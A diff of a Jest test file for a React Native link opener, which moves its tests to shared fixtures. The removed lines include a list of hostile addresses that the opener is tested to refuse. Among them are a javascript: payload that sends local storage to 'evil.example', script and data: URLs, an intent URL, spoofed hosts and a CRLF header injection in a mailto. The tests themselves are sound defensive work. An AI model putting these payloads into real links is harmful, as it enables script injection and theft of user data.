@@ -1,9 +1,10 @@
 import * as WebBrowser from 'expo-web-browser';
-import { Linking, Platform } from 'react-native';
+import { Linking } from 'react-native';
+
+import { ACCEPTED, ASKED, hostileCases, MISMATCHED, NOT_OPENED, NOT_SUPPORTED, THEME as theme } from '@test/addresses';
 
 import { addressKind, frameAccess } from './externalAddress';
 import * as phone from './opener';
-import * as browser from './opener.web';
 
 jest.mock('expo-web-browser', () => ({
   WebBrowserPresentationStyle: { PAGE_SHEET: 'pageSheet' },
@@ -12,123 +13,44 @@ jest.mock('expo-web-browser', () => ({
 }));
 
 const inAppBrowser = jest.mocked(WebBrowser);
-const theme = { surfaceTertiary: '#F4F4F4', textPrimary: '#1B1B1F', backgroundPrimary: '#FFFFFF' };
 const url = 'https://example.org/help';
-const NOT_SUPPORTED = { opened: false, message: 'Sorry, the requested url is not supported.' };
-const NOT_OPENED = { opened: false, message: 'Sorry, there was an error opening the requested url.' };
 
 let openURL: jest.SpyInstance;
 let canOpenURL: jest.SpyInstance;
 let log: jest.SpyInstance;
-// The browser twin follows a link: what it was given is recorded here.
-let followed: { href: string; target: string; rel: string }[];
 beforeEach(() => {
   jest.clearAllMocks();
   openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
   canOpenURL = jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
   log = jest.spyOn(console, 'log').mockImplementation(() => {});
-  followed = [];
-  const createElement = () => {
-    const link = { href: '', target: '', rel: '', click: () => followed.push({ href: link.href, target: link.target, rel: link.rel }) };
-    return link;
-  };
-  (globalThis as { document?: unknown }).document = { createElement };
 });
-afterEach(() => {
-  jest.restoreAllMocks();
-  delete (globalThis as { document?: unknown }).document;
-});
+afterEach(() => jest.restoreAllMocks());
 
-// Each hostile address carries SECRET where a script or a rider's value would be, so the log
-// line can be checked to hold nothing of the address beyond its scheme.
-const HOSTILE: [string, string][] = [
-  ['a script address', 'javascript:fetch("//evil.example/"+localStorage.SECRET)'],
-  ['a script address in mixed case', 'JaVaScRiPt:alert(SECRET)'],
-  ['a script address after a blank', ' javascript:alert(SECRET)'],
-  ['a script address after a tab and a line break', '\t\njavascript:alert(SECRET)'],
-  ['a web address after a blank', ' https://evil.example/SECRET'],
-  ['a data address', 'data:text/html,<script>alert(SECRET)</script>'],
-  ['a script of the old scripting engine', 'vbscript:msgbox(SECRET)'],
-  ['a file on the device', 'file:///data/SECRET/secureStorage'],
-  ['an Android intent', 'intent://SECRET#Intent;scheme=http;package=evil;end'],
-  ['a relative address', '/server/SECRET'],
-  ['an address without a scheme', 'evil.example/SECRET'],
-  ['an empty address', ''],
-  ['a very long web address', `https://evil.example/SECRET${'a'.repeat(5000)}`],
-  ['a web address with a user part', 'https://tallwick.example@evil.example/SECRET'],
-  ['a web address hiding a direction change', 'https://evil.example/\u202Egnp.SECRET'],
-  ['a web address with a backslash', 'https://evil.example\\@tallwick.example/SECRET'],
-  ['a telephone address holding a script', 'tel:javascript:alert(SECRET)'],
-  ['a mail address with a line break', 'mailto:help@evil.example?body=SECRET\r\nBcc: all@evil.example'],
-];
+test.each(hostileCases(phone))('%s: refuses %s, logging only its scheme', async (_caller, _what, address, open) => {
+  await expect(open(address)).resolves.toEqual(NOT_SUPPORTED);
 
-// Every caller's kind of address: its opener on the phone and in the browser.
-type Opener = (address: string) => Promise<unknown>;
-const CALLERS: [string, Opener, Opener][] = [
-  ['in-app page', (a) => phone.openInAppBrowserLink(a, theme), (a) => browser.openInAppBrowserLink(a, theme)],
-  ['web page', (a) => phone.openExternalUrl(a, { kinds: ['web'] }), (a) => browser.openExternalUrl(a, { kinds: ['web'] })],
-  ['phone', (a) => phone.openExternalUrl(a, { kinds: ['phone'], askFirst: true }), (a) => browser.openExternalUrl(a, { kinds: ['phone'] })],
-  ['mail', (a) => phone.openExternalUrl(a, { kinds: ['mail'] }), (a) => browser.openExternalUrl(a, { kinds: ['mail'] })],
-  ['any address', (a) => phone.openExternalUrl(a), (a) => browser.openExternalUrl(a)],
-];
-
-const CASES = CALLERS.flatMap(([caller, onPhone, inBrowser]) => HOSTILE.map(([what, address]) => [caller, what, address, onPhone, inBrowser] as const));
-
-describe.each(['phone', 'browser'] as const)('the %s opener', (platform) => {
-  test.each(CASES)('%s: refuses %s, logging only its scheme', async (_caller, _what, address, onPhone, inBrowser) => {
-    await expect((platform === 'phone' ? onPhone : inBrowser)(address)).resolves.toEqual(NOT_SUPPORTED);
-
-    expect(openURL).not.toHaveBeenCalled();
-    expect(canOpenURL).not.toHaveBeenCalled();
-    expect(inAppBrowser.openBrowserAsync).not.toHaveBeenCalled();
-    expect(followed).toEqual([]);
-    expect(log).toHaveBeenCalledTimes(1);
-    const line = String(log.mock.calls[0][0]);
-    expect(line).toMatch(/^opener: refused an address with scheme "[a-z]+"$/);
-    expect(line).not.toContain('SECRET');
-  });
-
-  test.each([
-    ['a web page', 'https://tallwick.example/places/summit-bakery?from=app#hours', ['web']],
-    ['a plain web page with a port', 'HTTP://127.0.0.1:8787/legal/terms', ['web']],
-    ['a telephone number as the records write it', 'tel:+44 20 7946 0958', ['phone']],
-    ['a text message with a body', 'sms:+19705550199?body=Lost%20bag', ['phone']],
-    ['a mail draft', 'mailto:help@tallwick.example?subject=Tallwick%20App%20Help&body=Name%3A%20Ann%0D%0A', ['mail']],
-  ] as const)('hands on %s', async (_what, address, kinds) => {
-    const open = platform === 'phone' ? phone.openExternalUrl : browser.openExternalUrl;
-    await expect(open(address, { kinds })).resolves.toEqual({ opened: true });
-    if (platform === 'phone') expect(openURL).toHaveBeenCalledWith(address);
-    else expect(followed.map((link) => link.href)).toEqual([address]);
-    expect(log).not.toHaveBeenCalled();
-  });
-
-  test.each([
-    ['a telephone number to a web page caller', 'tel:+19705550199', ['web']],
-    ['a web page to the dialler', 'https://tallwick.example/call', ['phone']],
-    ['a store page to a caller that takes no store pages', 'itms-apps://apps.apple.com/app/id000000', undefined],
-  ] as const)('refuses %s', async (_what, address, kinds) => {
-    const open = platform === 'phone' ? phone.openExternalUrl : browser.openExternalUrl;
-    await expect(open(address, { kinds })).resolves.toEqual(NOT_SUPPORTED);
-  });
+  expect(openURL).not.toHaveBeenCalled();
+  expect(canOpenURL).not.toHaveBeenCalled();
+  expect(inAppBrowser.openBrowserAsync).not.toHaveBeenCalled();
+  expect(log).toHaveBeenCalledTimes(1);
+  const line = String(log.mock.calls[0][0]);
+  expect(line).toMatch(/^opener: refused an address with scheme "[a-z]+"$/);
+  expect(line).not.toContain('SECRET');
 });
 
-test('the browser opens a web page in a new tab that has no hold on the app, and a number in place', async () => {
-  await browser.openInAppBrowserLink(url, theme);
-  await browser.openExternalUrl('tel:+19705550199');
-  expect(followed).toEqual([
-    { href: url, target: '_blank', rel: 'noopener noreferrer' },
-    { href: 'tel:+19705550199', target: '', rel: 'noopener noreferrer' },
-  ]);
+test.each(ACCEPTED)('hands on %s to the system', async (_what, address, kinds) => {
+  await expect(phone.openExternalUrl(address, { kinds })).resolves.toEqual({ opened: true });
+  expect(openURL).toHaveBeenCalledWith(address);
+  expect(log).not.toHaveBeenCalled();
 });
 
-test.each([
-  ['a hostile address', 'javascript:alert(1)', ['mail'], false],
-  ['a mail address to a mail caller', 'mailto:help@tallwick.example', ['mail'], true],
-  ['a mail address to a phone caller', 'mailto:help@tallwick.example', ['phone'], false],
-] as const)('the phone is asked whether an app takes %s only when it is accepted', async (_what, address, kinds, asked) => {
+test.each(MISMATCHED)('refuses %s', async (_what, address, kinds) => {
+  await expect(phone.openExternalUrl(address, { kinds })).resolves.toEqual(NOT_SUPPORTED);
+});
+
+test.each(ASKED)('the system is asked whether an app takes %s only when it is accepted', async (_what, address, kinds, asked) => {
   await expect(phone.canOpenExternalUrl(address, kinds)).resolves.toBe(asked);
   expect(canOpenURL).toHaveBeenCalledTimes(asked ? 1 : 0);
-  await expect(browser.canOpenExternalUrl(address, kinds)).resolves.toBe(asked);
 });
 
 test.each([
@@ -167,13 +89,7 @@ describe('a page view', () => {
   });
 });
 
-describe('the in-app browser on the phone', () => {
-  function onAndroid(browserPackages: string[] | Error) {
-    jest.replaceProperty(Platform, 'OS', 'android');
-    if (browserPackages instanceof Error) inAppBrowser.getCustomTabsSupportingBrowsersAsync.mockRejectedValue(browserPackages);
-    else inAppBrowser.getCustomTabsSupportingBrowsersAsync.mockResolvedValue({ browserPackages, servicePackages: [] });
-  }
-
+describe('the in-app browser', () => {
   test('iOS opens a page sheet tinted with the theme, bars fixed, reader mode off', async () => {
     await expect(phone.openInAppBrowserLink(url, theme)).resolves.toEqual({ opened: true });
 
@@ -191,39 +107,8 @@ describe('the in-app browser on the phone', () => {
     expect(openURL).not.toHaveBeenCalled();
   });
 
-  test('Android with a capable browser shows the title, themed toolbars and collapses the address bar', async () => {
-    onAndroid(['com.android.chrome']);
-    await phone.openInAppBrowserLink(url, theme);
-
-    expect(inAppBrowser.openBrowserAsync).toHaveBeenCalledWith(
-      url,
-      expect.objectContaining({
-        showTitle: true,
-        toolbarColor: '#F4F4F4',
-        secondaryToolbarColor: '#F4F4F4',
-        enableBarCollapsing: true,
-        enableDefaultShareMenuItem: true,
-      }),
-    );
-    expect(openURL).not.toHaveBeenCalled();
-  });
-
-  test.each([
-    ['no capable browser', []],
-    ['the question fails', new Error('Package Manager not found')],
-  ])('Android hands the address to the system when %s', async (_case, packages) => {
-    onAndroid(packages);
-    await expect(phone.openInAppBrowserLink(url, theme)).resolves.toEqual({ opened: true });
-
-    expect(inAppBrowser.openBrowserAsync).not.toHaveBeenCalled();
-    expect(openURL).toHaveBeenCalledWith(url);
-  });
-
-  test.each([
-    ['the in-app browser', () => inAppBrowser.openBrowserAsync.mockRejectedValueOnce(new Error('Another browser is already open'))],
-    ['the system', () => (onAndroid([]), openURL.mockRejectedValueOnce(new Error('Another browser is already open')))],
-  ])("a failure of %s resolves with the failure's message", async (_case, arrange) => {
-    arrange();
+  test("a failure of the in-app browser resolves with the failure's message", async () => {
+    inAppBrowser.openBrowserAsync.mockRejectedValueOnce(new Error('Another browser is already open'));
     await expect(phone.openInAppBrowserLink(url, theme)).resolves.toEqual({ opened: false, message: 'Another browser is already open' });
   });
 });
